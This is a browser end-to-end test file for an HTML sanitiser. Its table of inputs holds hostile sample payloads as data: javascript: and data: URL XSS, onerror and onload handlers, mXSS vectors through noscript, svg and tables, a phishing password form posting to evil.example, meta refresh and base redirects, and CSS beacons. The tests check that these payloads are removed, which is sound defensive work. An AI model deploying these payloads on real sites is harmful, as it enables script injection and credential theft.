import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { startDevApp, type DevApp } from './devApp'
import { closeBrowser, launchBrowser } from './kit'

// the profile meets the browser's own parser here: mutation tricks only show in a real one
let app: DevApp
/**
 * Set once in `beforeAll` and not reloaded between rows, which works because `clean` takes its
 * element out of the document again.
 */
let page: Page
const alerts: string[] = []

beforeAll(async () => {
  app = await startDevApp('sanitiser', { entries: ['e2e/harness/sanitiser.html'], include: ['vue', 'dompurify'], proxy: false })
  const context = await (await launchBrowser()).newContext()
  // nothing hostile may load from outside, and nothing may run
  await context.route(/^https?:\/\/(?!127\.0\.0\.1)/, (route) => route.abort())
  page = await context.newPage()
  // An open dialog blocks the page, and with a listener attached Playwright no longer dismisses it
  // by itself. Without the `dismiss` a single alert would hang the run instead of being reported.
  page.on('dialog', (d) => {
    alerts.push(d.message())
    void d.dismiss()
  })
  await page.goto(`${app.base}/e2e/harness/sanitiser.html`)
  // Waits for `attached` because a body without visible content may have no size and would then
  // not count as visible.
  await page.waitForSelector('body[data-ready="1"]', { state: 'attached', timeout: 30_000 })
}, 120_000)
afterAll(async () => {
  await closeBrowser()
  // `app` is still unset if the server failed to start in `beforeAll`.
  await app?.close()
})

/** The cleaned text, and what a page shows once it renders that text twice over. */
const clean = (html: string) =>
  page.evaluate((h) => {
    const safe = (window as unknown as { sanitizeHtml: (s: string) => string }).sanitizeHtml(h)
    const host = document.createElement('div')
    host.innerHTML = safe
    // In the live document, styles and handlers that survived cleaning would take effect as they
    // do on a page.
    document.body.appendChild(host)
    // Reading `innerHTML` writes the parsed tree out again, so any repair the parser made shows up
    // as a difference from `safe`.
    const reparsed = host.innerHTML
    host.remove()
    return { safe, reparsed }
  }, html)

/**
 * The single quotes belong to the input. The pictures row expects the same declarations back in
 * double quotes, the way a browser writes attributes.
 */
const FIT = "style='max-width:100%;height:auto;'"

describe('the HTML profile in a real browser', () => {
  it.each([
    [
      'rich text as the server writes it',
      '<h3 style="text-align:center">合同</h3><p><b>甲方</b>：<em>乙</em><br></p><ul><li>一</li></ul><ol start="2"><li>二</li></ol><table><tbody><tr><td colspan="2">格</td></tr></tbody></table><blockquote>引</blockquote><hr>',
      '<h3 style="text-align:center;">合同</h3><p><b>甲方</b>：<em>乙</em><br></p><ul><li>一</li></ul><ol start="2"><li>二</li></ol><table><tbody><tr><td colspan="2">格</td></tr></tbody></table><blockquote>引</blockquote><hr>',
    ],
    ['a style block', '<style>.contract__foot{display:none}</style><p>正文</p>', '<p>正文</p>'],
    [
      'a fixed overlay',
      '<div style="position:fixed;inset:0;z-index:9999;background:#c00;transform:scale(3);width:100vw;height:900px">盖住</div>',
      '<div style="background:#c00;">盖住</div>',
    ],
    [
      'a pulled-up margin and a page-wide box',
      '<p style="margin-top:-400px;padding:8px;width:2000px;max-width:100%">x</p>',
      '<p style="padding:8px;max-width:100%;">x</p>',
    ],
    [
      'a password form with its prompt',
      '<form action="https://evil.example/x"><p>请重新输入密码</p><input type="password" name="pw"><button>确定</button></form><select><option>a</option></select><textarea>t</textarea><p>后</p>',
      '<p>后</p>',
    ],
    [
      'an off-site link',
      '<a href="https://evil.example/phish" target="_self" rel="opener">看</a>',
      '<a href="https://evil.example/phish" target="_blank" rel="noopener noreferrer">看</a>',
    ],
    [
      'links that are no web address',
      '<a href="javascript:alert(1)">a</a><a href="JaVa\tScRiPt:alert(1)">b</a><a href="data:text/html,<script>alert(1)</script>">c</a><a href="//evil.example">d</a><a href="/\\evil.example">e</a><a href="#/pages/mine/index">f</a>',
      '<a>a</a><a>b</a><a>c</a><a>d</a><a>e</a><a>f</a>',
    ],
    [
      'a link of the app itself',
      '<a href="/static/html/privacy.html">隐私</a>',
      '<a href="/static/html/privacy.html" target="_blank" rel="noopener noreferrer">隐私</a>',
    ],
    [
      'pictures by address',
      `<IMG ${FIT} src="/f.png" onerror="alert(1)"><img src="https://cdn.example/a.jpg" width="300" height="99999px"><img src="data:image/png;base64,iVBORw0KGgo=">`,
      '<img style="max-width:100%;height:auto;" src="/f.png"><img src="https://cdn.example/a.jpg" width="300"><img src="data:image/png;base64,iVBORw0KGgo=">',
    ],
    [
      'pictures that are documents or scripts',
      '<img src="data:image/svg+xml;base64,PHN2Zz4="><img src="data:text/html;base64,PHNjcmlwdD4="><img src="javascript:alert(1)">',
      '<img><img><img>',
    ],
    [
      'frames and embedded documents',
      '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x.swf"><p>留</p>',
      '<p>留</p>',
    ],
    [
      'an SVG with a script',
      '<svg onload="alert(1)"><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>点</text></a></svg><math><mi>x</mi></math><p>后</p>',
      '<p>后</p>',
    ],
    [
      'head tags that change the page',
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/a.css"><base href="https://evil.example/"><p>文</p>',
      '<p>文</p>',
    ],
    ['mXSS through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript><p>后</p>', '<p></p><p>后</p>'],
    ['mXSS through svg and style', '<svg></p><style><a id="</style><img src=x onerror=alert(1)>">', '<p></p><img>"&gt;'],
    [
      'mXSS through a table',
      '<table><a href="javascript:alert(1)"><td>x</td></a></table>',
      '<a></a><table><tbody><tr><td>x</td></tr></tbody></table>',
    ],
    [
      'clobbering names and hooks for our own styles',
      '<img name="getElementById" id="app" class="van-overlay" data-route="x"><form name="cookie"></form><p id="location" class="qv-page" aria-hidden="true">p</p>',
      '<img><p>p</p>',
    ],
    [
      'CSS that fetches or runs',
      '<p style="background-image:url(https://evil.example/t.png);color:red">a</p><p style="color:expression(alert(1))">b</p><p style="background:u\\72l(https://evil.example/t.png)">c</p>',
      '<p>a</p><p>b</p><p>c</p>',
    ],
  ])('%s', async (_what, html, safe) => {
    const { safe: out, reparsed } = await clean(html)
    expect(out).toBe(safe)
    // a second parse must not turn the cleaned text into something else
    expect(reparsed).toBe(out)
  })

  it('ran nothing and fetched nothing while cleaning', () => {
    // Covers the cleaning as well as the second parse, since the dialog handler listens from
    // before the page was loaded.
    expect(alerts).toEqual([])
  })
})
